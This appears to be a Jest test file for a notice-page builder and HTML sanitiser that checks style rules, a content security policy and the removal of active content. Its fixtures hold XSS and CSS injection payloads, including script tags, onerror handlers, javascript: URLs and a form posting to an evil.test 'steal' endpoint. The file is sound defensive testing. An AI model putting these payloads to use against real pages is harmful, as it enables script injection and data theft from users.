/*
 * Checks the two steps that turn a server notice into a page: sanitizeNoticeBody filters the HTML,
 * and buildNoticePage wraps a body in a document with styles and a content policy. The page tests
 * look for exact pieces of the built text, and the policy tests try different gateway addresses.
 * The sanitiser tests compare input with output, first for formatting that must survive and then
 * for parts that must go. Nothing is rendered: each check works on strings or lists of them.
 */
import { sanitizeNoticeBody } from './noticeBody';
import { buildNoticePage, gatewayOrigins, noticePagePolicy } from './noticePage';

/**
 * The wrapping div carries the class that the sideways scrolling rule selects, so the sanitiser
 * has to leave class attributes alone.
 */
const WIDE_TABLE =
  '<div class="rich-text-table"><table><thead><tr><th>卡种</th></tr></thead><tbody><tr><td>Visa</td></tr></tbody></table></div>';
/**
 * Written just as the sanitiser prints HTML, down to the self-closing picture tag, because one
 * test below expects it back character for character.
 */
const FORMATTED = `<h2>升级</h2><p>尊敬的<em>商户</em></p><ol><li>一<ul><li>甲</li></ul></li></ol>${WIDE_TABLE}<p><img src="https://cdn.test/a.png" alt="图" /></p><address>客服</address>`;

/** What a hostile or compromised notice may try; the text around each part must survive. */
const HOSTILE_BODY = [
  '<p>开头文字</p>',
  '<script>window.parent.hacked = 1</script>',
  '<img src="x" onerror="window.parent.hacked = 2">',
  '<a href="javascript:window.parent.hacked = 3">脚本链接</a>',
  '<a href="data:text/html,<script>alert(1)</script>">数据链接</a>',
  '<meta http-equiv="refresh" content="0;url=https://evil.test/">',
  '<form action="https://evil.test/steal" method="post"><input name="q" value="v"><button>提交表单</button></form>',
  '<iframe src="https://evil.test/frame"></iframe>',
  '<p style="background:url(https://evil.test/t)" onclick="x()">中间文字</p>',
  '<base href="https://evil.test/"><link rel="stylesheet" href="https://evil.test/s.css">',
  '<object data="https://evil.test/o"></object><embed src="https://evil.test/e">',
  '<a href="https://paltrino.test/help" target="_self">帮助</a>',
  '<p>结尾文字</p>',
].join('\n');

describe('buildNoticePage', () => {
  // Built once and shared by the tests of this block, without an address, so buildNoticePage falls
  // back to its default gateway.
  const page = buildNoticePage(FORMATTED);

  it('is a whole document with the phone viewport and no zooming', () => {
    expect(page.startsWith('<!DOCTYPE html>')).toBe(true);
    expect(page).toContain(
      '<meta name="viewport" content="width=device-width, initial-scale=1, maximum-scale=1, user-scalable=no">',
    );
  });

  it('holds the body unchanged inside the one rich-text container', () => {
    expect(page).toContain(`<div class="rich-text">${FORMATTED}</div>`);
    // The closing quote is part of the pattern, so the table's class "rich-text-table" inside the
    // body is not counted and the total stays at one.
    expect(page.match(/class="rich-text"/g)).toHaveLength(1);
  });

  // Each case is a name and a pattern for one style rule. The patterns spell out spaces and order,
  // so even a mere reformatting of the style sheet fails here. The two colour rules are also tied
  // to the start and end of a line, which keeps the light rule from being matched inside the dark
  // one.
  it.each([
    [
      'the light colours: text #555, rules #ccc, header cells #fdfdfd',
      /^:root \{ color-scheme: light dark; --text: #555555; --rule: #cccccc; --header-fill: #fdfdfd; \}$/m,
    ],
    [
      'the dark colours under a dark system setting',
      /^@media \(prefers-color-scheme: dark\) \{ :root \{ --text: #C2C2C2; --rule: #444444; --header-fill: #262626; \} \}$/m,
    ],
    [
      'body and divs bare, in the page fonts',
      /body, div \{ margin: 0; padding: 0; font-family: PingFang[^}]*Roboto, Arial, sans-serif; \}/,
    ],
    [
      'container text',
      /\.rich-text \{ font-size: 14px; line-height: 1\.5; word-wrap: break-word;[^}]*color: var\(--text\);/,
    ],
    ['level 1 heading', /\.rich-text h1 \{ font-size: 24px; \}/],
    ['level 2 heading', /\.rich-text h2 \{ font-size: 18px; \}/],
    ['level 3 heading', /\.rich-text h3 \{ font-size: 16px; \}/],
    ['levels 4 to 6', /\.rich-text h4, \.rich-text h5, \.rich-text h6 \{ font-size: 14px; \}/],
    ['paragraphs', /\.rich-text p \{ margin: 1em 0; \}/],
    [
      'lists',
      /\.rich-text ul, \.rich-text ol \{ line-height: 1\.5; padding-left: 2em; margin: 1em 0; \}/,
    ],
    ['disc items', /\.rich-text ul > li \{ list-style-type: disc; \}/],
    ['decimal items', /\.rich-text ol > li \{ list-style-type: decimal; \}/],
    ['nested lists', /\.rich-text ol ol \{ margin: 0\.4em 0; \}/],
    [
      'circle items inside lists',
      /\.rich-text ul ul > li, \.rich-text ol ul > li \{ list-style-type: circle; \}/,
    ],
    [
      'italic emphasis and address',
      /\.rich-text em, \.rich-text address \{ font-style: italic; \}/,
    ],
    ['tables scroll sideways', /\.rich-text-table \{ overflow-x: auto;/],
    [
      'collapsed table borders',
      /table \{ width: 100%; border-collapse: collapse; border: 1px solid var\(--rule\); border-spacing: 0; \}/,
    ],
    [
      'header cells',
      /th \{ text-align: left; font-weight: bold; color: var\(--text\); background-color: var\(--header-fill\); \}/,
    ],
    [
      'cell spacing and borders',
      /th, \.rich-text \.rich-text-table td \{ padding: 2px 5px; border: 1px solid var\(--rule\); \}/,
    ],
    [
      'pictures within the page',
      /\.rich-text img \{ max-width: 100%; height: auto; margin-bottom: 10px; \}/,
    ],
  ])('has the style rule for %s', (_rule, pattern) => {
    expect(page).toMatch(pattern);
  });

  it('refuses scripts, frames, forms and a changed base before any body', () => {
    const policy = noticePagePolicy('https://gw.test/AppApi');
    expect(policy).toEqual(expect.stringContaining("script-src 'none'"));
    for (const part of ["frame-src 'none'", "form-action 'none'", "base-uri 'none'"])
      expect(policy).toContain(part);
    // A policy given in a meta element governs only what comes after it, so it has to stand ahead
    // of the container that holds the notice.
    expect(page.indexOf('Content-Security-Policy')).toBeLessThan(page.indexOf('rich-text">'));
  });

  it.each([
    ['https://gw.test/AppApi', ['https://gw.test']],
    ['http://10.0.2.2:8080/AppApi', ['http://10.0.2.2:8080']],
    ['http://127.0.0.1:5173/AppApi', ['http://localhost:5173', 'http://127.0.0.1:5173']],
    ['http://localhost/AppApi', ['http://localhost', 'http://127.0.0.1']],
    ['http://[::1]:8080/AppApi', ['http://localhost:8080', 'http://127.0.0.1:8080']],
    ['http://[fd00::5]:8080/AppApi', []],
    ['not an address', []],
    ['javascript:alert(1)', []],
  ])('lets a gateway at %p show its pictures from %p, beside any https address', (api, origins) => {
    expect(gatewayOrigins(api)).toEqual(origins);
    const imgSrc = /img-src ([^;]*)/.exec(noticePagePolicy(api))![1].split(' ');
    expect(imgSrc).toEqual(['https:', ...origins]);
  });

  it('puts the policy for the configured gateway into the page', () => {
    // The second argument replaces the default gateway, so the expected policy can be computed
    // from the same address.
    const own = buildNoticePage('<p>x</p>', 'http://127.0.0.1:9/AppApi');
    expect(own).toContain(noticePagePolicy('http://127.0.0.1:9/AppApi'));
    expect(own).not.toMatch(/img-src[^;]* http:[ ;]/);
  });
});

describe('sanitizeNoticeBody', () => {
  it('keeps the formatting of a notice as it is', () => {
    // Equality rather than containment: ordinary formatting must come through without a tag, class
    // or attribute added or lost.
    expect(sanitizeNoticeBody(FORMATTED)).toBe(FORMATTED);
  });

  it('keeps every text of a hostile notice and none of its active parts', () => {
    const clean = sanitizeNoticeBody(HOSTILE_BODY);
    // The texts include those inside links and the form's button, since removing a tag or an
    // address must not take the readable words with it.
    for (const text of [
      '开头文字',
      '脚本链接',
      '数据链接',
      '提交表单',
      '中间文字',
      '帮助',
      '结尾文字',
    ])
      expect(clean).toContain(text);
    // Even style= has to be gone: the one inline style in the input is a background picture, and
    // once that is dropped no declaration is left. _self disappears because every link's target is
    // overwritten with _blank.
    for (const active of [
      '<script',
      'onerror',
      'onclick',
      'javascript:',
      'data:',
      '<meta',
      '<form',
      '<input',
      '<button',
      '<iframe',
      'style=',
      '<base',
      '<link',
      '<object',
      '<embed',
      'evil.test',
      '_self',
    ])
      expect(clean).not.toContain(active);
  });

  // Each case is a name, the input and the exact output. Declarations come back without the space
  // after the colon, hence the small differences between the two. For the old font tag, size 5
  // picks the fifth entry, x-large, and +1 counts from 3, giving 4 and so large. The face
  // attribute is lost, because only colour and size are carried over to the span.
  it.each([
    [
      'centred text',
      '<p style="text-align: center">居中</p>',
      '<p style="text-align:center">居中</p>',
    ],
    [
      'colours, weight, slant and lines',
      '<span style="color:#FB3449;background-color:rgb(255, 240, 0);font-weight:bold;font-style:italic;text-decoration:underline line-through">重要</span>',
      '<span style="color:#FB3449;background-color:rgb(255, 240, 0);font-weight:bold;font-style:italic;text-decoration:underline line-through">重要</span>',
    ],
    ['a named colour', '<b style="color: red">红</b>', '<b style="color:red">红</b>'],
    [
      'sizes within bounds',
      '<p style="font-size:18px">a</p><p style="font-size:1.5em">b</p><p style="font-size:large">c</p>',
      '<p style="font-size:18px">a</p><p style="font-size:1.5em">b</p><p style="font-size:large">c</p>',
    ],
    [
      'an old font tag with colour and size',
      '<font color="#ff0000" size="5" face="SimSun">红字</font>',
      '<span style="color:#ff0000;font-size:x-large">红字</span>',
    ],
    [
      'a relative font size',
      '<font size="+1">大</font>',
      '<span style="font-size:large">大</span>',
    ],
    [
      'only the safe part of a mixed style',
      '<p style="color:green; position:fixed; top:0; z-index:9999">绿</p>',
      '<p style="color:green">绿</p>',
    ],
  ])('keeps %s', (_case, html, clean) => {
    expect(sanitizeNoticeBody(html)).toBe(clean);
  });

  // The style patterns must match a whole value, so "red url(...)" fails although it begins with a
  // valid colour. The same holds for the font tag: "red;position:fixed" is not a colour, and size
  // 100 is not a single digit from 1 to 7, so neither leaves a style behind. The doubled
  // backslashes are single ones in the HTML itself.
  it.each([
    ['a picture behind the text', '<p style="background:url(https://evil.test/t.png)">x</p>'],
    ['a picture as a colour', '<p style="background-color:url(https://evil.test/t.png)">x</p>'],
    ['an expression', '<p style="color:expression(alert(1))">x</p>'],
    [
      'a colour with a picture after it',
      '<p style="background-color:red url(https://evil.test/t)">x</p>',
    ],
    ['a variable', '<p style="color:var(--x)">x</p>'],
    ['a calculation', '<p style="font-size:calc(100vw)">x</p>'],
    ['an escaped property', '<p style="col\\6f r:red">x</p>'],
    ['an escaped value', '<p style="color:\\72 ed">x</p>'],
    ['a comment inside a value', '<p style="color:re/**/d">x</p>'],
    ['fixed positioning', '<p style="position:fixed;top:0;left:0">x</p>'],
    ['an overlay', '<p style="z-index:9999;width:100vw;height:100vh;opacity:0">x</p>'],
    ['a binding', '<p style="-moz-binding:url(https://evil.test/x.xml)">x</p>'],
    ['a behaviour', '<p style="behavior:url(x.htc)">x</p>'],
    ['a huge font', '<p style="font-size:999px">x</p>'],
    ['a tiny font', '<p style="font-size:1px">x</p>'],
    ['a viewport font', '<p style="font-size:50vw">x</p>'],
    ['an unclosed style', '<p style="color:red;}body{background:url(https://evil.test/t)">x</p>'],
    ['a font tag with a script colour', '<font color="javascript:alert(1)">x</font>'],
    ['a font tag smuggling a style', '<font color="red;position:fixed">x</font>'],
    ['a font tag with a picture colour', '<font color="url(https://evil.test/t)">x</font>'],
    ['a font tag too large', '<font size="100">x</font>'],
  ])('drops %s and keeps the text', (_case, html) => {
    const clean = sanitizeNoticeBody(html);
    expect(clean).toContain('x');
    // One list serves all the cases, so the text kept in each of them must not contain any of
    // these pieces itself.
    for (const part of [
      'url',
      'evil',
      'expression',
      'position',
      'z-index',
      'var(',
      'calc',
      '\\',
      '/*',
      '999',
      '1px',
      'vw',
      'javascript',
      'binding',
      'behavior',
      '<font',
    ])
      expect(clean).not.toContain(part);
    // A style attribute may remain, for instance with an allowed colour, so only these properties
    // are refused inside it. This also catches a font size or background kept with a changed
    // value, which the list above could miss.
    expect(clean).not.toMatch(/style="[^"]*(?:background|font-size|position)/);
  });

  it('sends every kept link to a new window without a way back to the app', () => {
    // The input asks for _top, which shows that the sanitiser's own target and rel replace what
    // the notice says rather than only filling a gap.
    expect(sanitizeNoticeBody('<a href="https://paltrino.test/help" target="_top">帮助</a>')).toBe(
      '<a href="https://paltrino.test/help" target="_blank" rel="noopener noreferrer">帮助</a>',
    );
  });

  // Anything but a string gives an empty body, with no conversion: 42 does not become the text
  // "42".
  it.each([null, undefined, 42])('gives an empty body for %p', (value) => {
    expect(sanitizeNoticeBody(value)).toBe('');
  });
});
